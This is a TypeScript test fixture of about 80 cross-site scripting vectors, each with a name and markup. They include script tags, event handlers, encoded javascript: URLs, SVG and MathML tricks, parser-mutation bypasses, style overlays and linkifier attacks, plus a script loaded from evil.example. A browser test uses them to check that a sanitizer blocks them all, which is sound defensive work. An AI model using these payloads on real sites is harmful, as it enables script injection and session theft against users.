// Known ways of running script through markup, each as a message description would carry it.
// Every vector, if it ran, would open a dialog (alert, confirm, prompt, print) or set
// `window.__xss`; the browser test checks that none does.

export interface Vector {
  /**
   * A label for people, saying which trick the markup uses. Keep it different from the others, so
   * that a result can be traced to one entry.
   */
  name: string;
  /**
   * Kept exactly as a description would carry it. Unclosed tags, stray quotes and odd letter case
   * are part of the vector, and tidying them would change how the HTML parser reads it. Entities
   * must stay encoded too: in java&#x09;script: the tab appears only once the attribute is parsed,
   * and the URL parser then drops it, which leaves a javascript: address.
   */
  markup: string;
}

/**
 * An entry that runs script must make itself seen through a dialog or window.__xss, or a run would
 * go unnoticed; the srcdoc entry sets parent.__xss because its script runs in the frame's own
 * window. The parser entries depend on context: in the noscript one, a parser without scripting
 * sees a paragraph whose title holds the image tag as text, while one with scripting ends the
 * noscript at the first closing tag and creates the image. The last group mixes addresses into
 * markup, for code that turns plain addresses into links.
 */
export const XSS_VECTORS: readonly Vector[] = [
  // Script elements
  { name: 'script element', markup: '<script>window.__xss = 1</script>' },
  { name: 'script with a source', markup: '<SCRIPT SRC=//evil.example/x.js></SCRIPT>' },
  { name: 'script in upper and lower case', markup: '<ScRiPt>alert(1)</sCrIpT>' },
  { name: 'script split by a nested tag', markup: '<scr<script>ipt>alert(1)</scr</script>ipt>' },
  { name: 'broken tags around a script', markup: '<<script>alert(1)//<</script>' },
  { name: 'script after an attribute full of quotes', markup: '<img """><script>alert(1)</script>">' },
  { name: 'script inside a template', markup: '<template><script>alert(1)</script></template>' },
  { name: 'script inside a comment that ends early', markup: '<!--<img src="--><img src=x onerror=alert(1)//">' },
  // Event handlers
  { name: 'image error handler', markup: '<img src=x onerror=alert(1)>' },
  { name: 'image error handler in quotes', markup: '<img src="x" onerror="window.__xss = 1">' },
  { name: 'handler with entity-encoded brackets', markup: '<img src=x onerror=alert&lpar;1&rpar;>' },
  { name: 'handler reading its own attributes', markup: '<img src=x:alert(alt) onerror=eval(src) alt=0>' },
  { name: 'click handler on a link', markup: '<a href="#" onclick="alert(1)">click</a>' },
  { name: 'mouse-over handler', markup: '<div onmouseover="alert(1)">hover</div>' },
  { name: 'pointer handler', markup: '<p onpointerenter=alert(1)>point</p>' },
  { name: 'body load handler', markup: '<body onload=alert(1)>' },
  { name: 'frameset load handler', markup: '<frameset onload=alert(1)>' },
  { name: 'autofocus input', markup: '<input autofocus onfocus=alert(1)>' },
  { name: 'autofocus select', markup: '<select autofocus onfocus=alert(1)></select>' },
  { name: 'autofocus text area', markup: '<textarea autofocus onfocus=alert(1)></textarea>' },
  { name: 'details toggle', markup: '<details open ontoggle=alert(1)><summary>s</summary></details>' },
  { name: 'media source error', markup: '<video><source onerror=alert(1)></video>' },
  { name: 'audio error', markup: '<audio src=x onerror=alert(1)></audio>' },
  { name: 'marquee start', markup: '<marquee onstart=alert(1)>m</marquee>' },
  { name: 'button click', markup: '<button onclick=alert(1)>b</button>' },
  { name: 'image set error', markup: '<img srcset="x 1x" onerror=alert(1)>' },
  // Script-running addresses
  { name: 'javascript: link', markup: '<a href="javascript:alert(1)">link</a>' },
  { name: 'javascript: in mixed case', markup: '<a href="JaVaScRiPt:alert(1)">link</a>' },
  { name: 'javascript: after control characters', markup: '<a href=" &#14;  javascript:alert(1)">link</a>' },
  { name: 'javascript: with a tab inside', markup: '<a href="java&#x09;script:alert(1)">link</a>' },
  {
    name: 'javascript: as decimal entities',
    markup: '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">link</a>',
  },
  {
    name: 'javascript: as padded entities',
    markup:
      '<a href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058alert(1)">link</a>',
  },
  {
    name: 'javascript: as hex entities and a named colon',
    markup: '<a href="&#x6A;avascript&colon;alert(1)">link</a>',
  },
  { name: 'javascript: with an encoded colon', markup: '<a href="javascript&#58;alert(1)">link</a>' },
  {
    name: 'data: link with a page',
    markup: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">link</a>',
  },
  { name: 'vbscript: link', markup: '<a href="vbscript:msgbox(1)">link</a>' },
  { name: 'file: link', markup: '<a href="file:///etc/passwd">link</a>' },
  { name: 'javascript: image source', markup: '<img src="javascript:alert(1)">' },
  {
    name: 'javascript: table background',
    markup: '<table background="javascript:alert(1)"><tr><td>t</td></tr></table>',
  },
  // Forms
  { name: 'form action', markup: '<form action="javascript:alert(1)"><input type=submit></form>' },
  { name: 'button form action', markup: '<form><button formaction="javascript:alert(1)">send</button></form>' },
  { name: 'input form action', markup: '<input type=image formaction="javascript:alert(1)" src=x>' },
  { name: 'isindex action', markup: '<isindex action="javascript:alert(1)" type=image>' },
  // Frames and plugins
  { name: 'frame with a javascript: source', markup: '<iframe src="javascript:alert(1)"></iframe>' },
  { name: 'frame with its own page', markup: '<iframe srcdoc="<script>parent.__xss = 1</script>"></iframe>' },
  { name: 'frame element', markup: '<frame src="javascript:alert(1)">' },
  { name: 'object with a javascript: source', markup: '<object data="javascript:alert(1)"></object>' },
  {
    name: 'object with a data: page',
    markup: '<object type="text/html" data="data:text/html,<script>alert(1)</script>"></object>',
  },
  { name: 'embed', markup: '<embed src="javascript:alert(1)">' },
  { name: 'applet', markup: '<applet code="javascript:alert(1)"></applet>' },
  // SVG
  { name: 'SVG load handler', markup: '<svg onload=alert(1)>' },
  { name: 'script inside SVG', markup: '<svg><script>alert(1)</script></svg>' },
  {
    name: 'SVG link with xlink:href',
    markup: '<svg><a xlink:href="javascript:alert(1)"><text x=20 y=20>svg</text></a></svg>',
  },
  { name: 'SVG animation begin', markup: '<svg><animate onbegin=alert(1) attributeName=x dur=1s>' },
  {
    name: 'SVG animation setting a link',
    markup: '<svg><a><set attributeName="href" to="javascript:alert(1)"/><text y=20>set</text></a></svg>',
  },
  {
    name: 'SVG use of a data: document',
    markup:
      "<svg><use href=\"data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='alert(1)'/></svg>#x\"/></svg>",
  },
  { name: 'SVG style hiding markup', markup: '<svg><style><img src=x onerror=alert(1)></style></svg>' },
  {
    name: 'foreign object with a frame',
    markup: '<svg><foreignObject><iframe src="javascript:alert(1)"></iframe></foreignObject></svg>',
  },
  // MathML
  { name: 'MathML link', markup: '<math href="javascript:alert(1)">math</math>' },
  { name: 'MathML namespace confusion', markup: '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>' },
  {
    name: 'MathML with an action',
    markup: '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">m</maction></math>',
  },
  // Parser confusion (mutation on re-parsing)
  {
    name: 'noscript hiding a tag in an attribute',
    markup: '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  },
  { name: 'xmp hiding a tag in an attribute', markup: '<xmp><p title="</xmp><img src=x onerror=alert(1)>">' },
  {
    name: 'textarea hiding a tag in an attribute',
    markup: '<textarea><p title="</textarea><img src=x onerror=alert(1)>">',
  },
  {
    name: 'form nested in a form',
    markup: '<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=alert(1) src>">',
  },
  // Document-wide elements
  { name: 'base address', markup: '<base href="javascript:alert(1)//">' },
  { name: 'meta refresh', markup: '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">' },
  { name: 'style sheet link', markup: '<link rel=stylesheet href="javascript:alert(1)">' },
  // Style tricks
  { name: 'style element importing', markup: "<style>@import 'javascript:alert(1)';</style>" },
  {
    name: 'fixed overlay',
    markup:
      '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;background:red;z-index:99999">overlay</div>',
  },
  { name: 'absolute overlay', markup: '<span style="position:absolute;inset:0;opacity:0.01">cover</span>' },
  { name: 'javascript: background picture', markup: '<div style="background-image:url(javascript:alert(1))">bg</div>' },
  { name: 'old expression style', markup: '<div style="width: expression(alert(1))">expr</div>' },
  { name: 'style escaping its attribute', markup: '<div style="color:red&quot; onmouseover=&quot;alert(1)">esc</div>' },
  // Aimed at the linker
  { name: 'quote after a www. address', markup: 'www.evil.example/"onmouseover="alert(1)"x' },
  { name: 'www. address in an image title', markup: '<img src=x title="www.example.org" onerror=alert(1)>' },
  { name: 'www. address in a javascript: link', markup: '<a href="javascript:alert(1)//www.example.org">w</a>' },
  { name: 'address before a tag', markup: 'http://example.org/<img src=x onerror=alert(1)>' },
  { name: 'script before a mail domain', markup: '"><script>alert(1)</script>@example.org' },
  { name: 'mail address in a handler', markup: '<img src=x alt="a@b.org" onerror="alert(1)">' },
  { name: 'javascript: written as text', markup: 'javascript:alert(1) www.x.org' },
];
